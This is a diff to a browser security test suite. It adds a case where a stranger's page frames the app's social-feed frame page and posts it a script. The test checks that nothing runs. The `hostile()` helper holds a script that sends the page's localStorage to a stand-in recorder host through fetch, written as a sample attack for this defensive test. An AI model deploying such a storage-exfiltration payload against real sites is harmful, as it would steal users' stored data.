@@ -1,13 +1,14 @@
 /**
  * Hostile links, markup and files in chromium: a launch link to a look-alike organiser host, CSS
  * escapes and overlays in organiser markup, link forms that would navigate the app's own page, a
- * captive portal's answer to the manifest and a malformed configuration. Each case is the attack;
- * the look-alike host is a recorder on another loopback address that must never be asked anything.
+ * captive portal's answer to the manifest and a malformed configuration, a stranger's page framing
+ * the social feed's frame page. Each case is the attack; the look-alike host is a recorder on
+ * another loopback address that must never be asked anything.
  */
 import { createServer, type Server } from "node:http";
 import type { AddressInfo } from "node:net";
 import type { Page } from "playwright-core";
-import { afterAll, beforeAll, expect, inject, it } from "vitest";
+import { afterAll, beforeAll, describe, expect, inject, it } from "vitest";
 import { describeBrowser } from "./browser";
 
 /** A stranger's server on 127.0.0.2: it answers everything and records what it was asked. */
@@ -24,6 +25,24 @@ async function lookAlike(): Promise<{ origin: string; asked: string[]; close(): 
   return {
     origin: `http://127.0.0.2:${port}`,
     asked,
+    close: () => new Promise((ok) => server.close(() => ok())),
+  };
+}
+
+/** A stranger's page on another port of the app's host: it frames `frame` as `?sandbox=` says. */
+async function framingPage(frame: string): Promise<{ origin: string; close(): Promise<void> }> {
+  const server: Server = createServer((req, res) => {
+    const sandbox = new URL(req.url ?? "/", "http://h").searchParams.get("sandbox");
+    const attribute = sandbox === null ? "" : ` sandbox="${sandbox}"`;
+    res.setHeader("content-type", "text/html");
+    res.end(
+      `<!doctype html><iframe id="f" src="${frame}"${attribute} onload="window.loaded=1"></iframe>`,
+    );
+  });
+  await new Promise<void>((ok) => server.listen(0, "127.0.0.1", ok));
+  const { port } = server.address() as AddressInfo;
+  return {
+    origin: `http://127.0.0.1:${port}`,
     close: () => new Promise((ok) => server.close(() => ok())),
   };
 }
@@ -229,6 +248,75 @@ describeBrowser("hostile links, markup and files", (suite) => {
     expect(errors).toEqual([]);
     expect(await components()).toBe(count);
     await p.context().close();
+  });
+
+  describe("the social feed's frame page framed by a stranger's page, which posts it a script", () => {
+    const frameUrl = () => `${suite.baseUrl}/social-frame.html`;
+    // What the script would do: tell the stranger's page, mark the frame, send the storage away.
+    const hostile = () =>
+      `<script>window.hostileRan = self.origin; parent.postMessage("ran", "*");` +
+      `fetch("${stranger.origin}/leak?" + encodeURIComponent(JSON.stringify(localStorage)));</script>`;
+
+    it("the app's own frame still runs the embed, as an opaque origin", async () => {
+      const ran = await page.evaluate(
+        (script) => window.hardening.socialFrame(script),
+        `parent.postMessage({ type: "embed", value: self.origin }, "*");`,
+      );
+      expect(ran).toBe("null");
+    });
+
+    it.each([
+      ["without a sandbox, as the host serves the file", null, true],
+      ["without a sandbox, from a host that sends no headers", null, false],
+      [
+        "sandboxed with its own origin, from a host that sends no headers",
+        "allow-scripts allow-same-origin",
+        false,
+      ],
+      ["sandboxed, from a host that sends no headers", "allow-scripts", false],
+    ])("%s: nothing runs", async (_name, sandbox, headers) => {
+      const framing = await framingPage(frameUrl());
+      const context = await suite.browser.newContext();
+      try {
+        if (!headers) {
+          // A host without the configuration: the file's bytes alone.
+          await context.route(frameUrl(), async (route) => {
+            const body = await (await route.fetch()).text();
+            await route.fulfill({ status: 200, contentType: "text/html", body });
+          });
+        }
+        const p = await context.newPage();
+        // The app has run in this browser: its storage has something to steal.
+        await p.goto(`${suite.baseUrl}/e2e/pages/hardening.html`);
+        await p.evaluate(() => localStorage.setItem("ConfigurationStorageId", "secret"));
+        const query = sandbox === null ? "" : `?sandbox=${encodeURIComponent(sandbox)}`;
+        await p.goto(`${framing.origin}/${query}`);
+        await p.waitForFunction(() => "loaded" in window);
+        const told: unknown[] = [];
+        await p.exposeFunction("told", (v: unknown) => told.push(v));
+        await p.evaluate((doc) => {
+          addEventListener("message", (e) =>
+            (window as unknown as { told(v: unknown): void }).told(e.data),
+          );
+          const frame = document.getElementById("f") as HTMLIFrameElement;
+          frame.contentWindow?.postMessage({ type: "social-feed", document: doc }, "*");
+        }, hostile());
+        // The message is handled by the frame before a task queued after it.
+        const frame = await (await p.$("#f"))?.contentFrame();
+        const inFrame = await frame
+          ?.evaluate(async () => {
+            await new Promise((r) => setTimeout(r, 0));
+            return (window as { hostileRan?: string }).hostileRan ?? "";
+          })
+          .catch(() => "");
+        expect(inFrame ?? "").toBe("");
+        expect(told.filter((v) => v === "ran")).toEqual([]);
+        expect(stranger.asked).toEqual([]);
+      } finally {
+        await context.close();
+        await framing.close();
+      }
+    });
   });
 
   it("runs under its content security policy: no inline script or handler runs", async () => {
